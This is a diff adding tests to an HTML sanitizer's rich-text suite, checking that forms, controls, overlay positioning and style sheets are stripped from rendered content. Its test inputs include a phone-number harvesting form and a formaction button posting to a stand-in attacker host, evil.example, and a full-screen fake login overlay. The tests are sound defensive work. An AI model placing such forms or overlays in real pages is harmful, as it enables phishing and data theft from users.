@@ -44,6 +44,36 @@ describe('rich text', () => {
     expect(out).toContain('<p>正文</p>')
   })
 
+  it('drops forms and controls, whatever they post to, and keeps the text around them', () => {
+    const el = render(
+      '<p>领取优惠</p><form action="https://evil.example/collect" method="post"><label>手机号</label><input name="phone"><textarea></textarea><select><option>1</option></select><button type="submit">提交</button></form><button formaction="https://evil.example">再交</button>',
+    )
+    expect(el.querySelector('form, input, textarea, select, option, button')).toBeNull()
+    expect(el.innerHTML).not.toMatch(/evil\.example|formaction|action=/i)
+    expect(el.textContent).toContain('领取优惠')
+    expect(el.textContent).toContain('手机号')
+  })
+
+  it.each([
+    ['position: fixed; inset: 0; z-index: 9999; background: #fff', 'fixed'],
+    ['position:FIXED !important;top:0', 'fixed'],
+    ['position: sticky; top: 0', 'sticky'],
+    ['position: absolute; top: 0; left: 0; width: 100vw; height: 100vh', 'absolute'],
+  ])('takes the lifting position out of %j, and keeps the rest of the style', (style, position) => {
+    const el = render(`<div style="${style}">假的登录页</div><p style="color: red">正文</p>`)
+    const div = el.querySelector('div')!
+    expect(div.style.position).toBe('')
+    expect(el.innerHTML).not.toContain(position)
+    expect(el.querySelector('p')!.style.color).toBe('red')
+    expect(el.textContent).toContain('假的登录页')
+  })
+
+  it('drops style sheets, which could restyle the whole app', () => {
+    const out = sanitizeHtml('<style>body { display: none }</style><p>正文</p>')
+    expect(out).not.toMatch(/style|display/i)
+    expect(out).toContain('<p>正文</p>')
+  })
+
   it('shows nothing for no text', () => {
     expect(sanitizeHtml(undefined)).toBe('')
     expect(render('').innerHTML).toBe('')
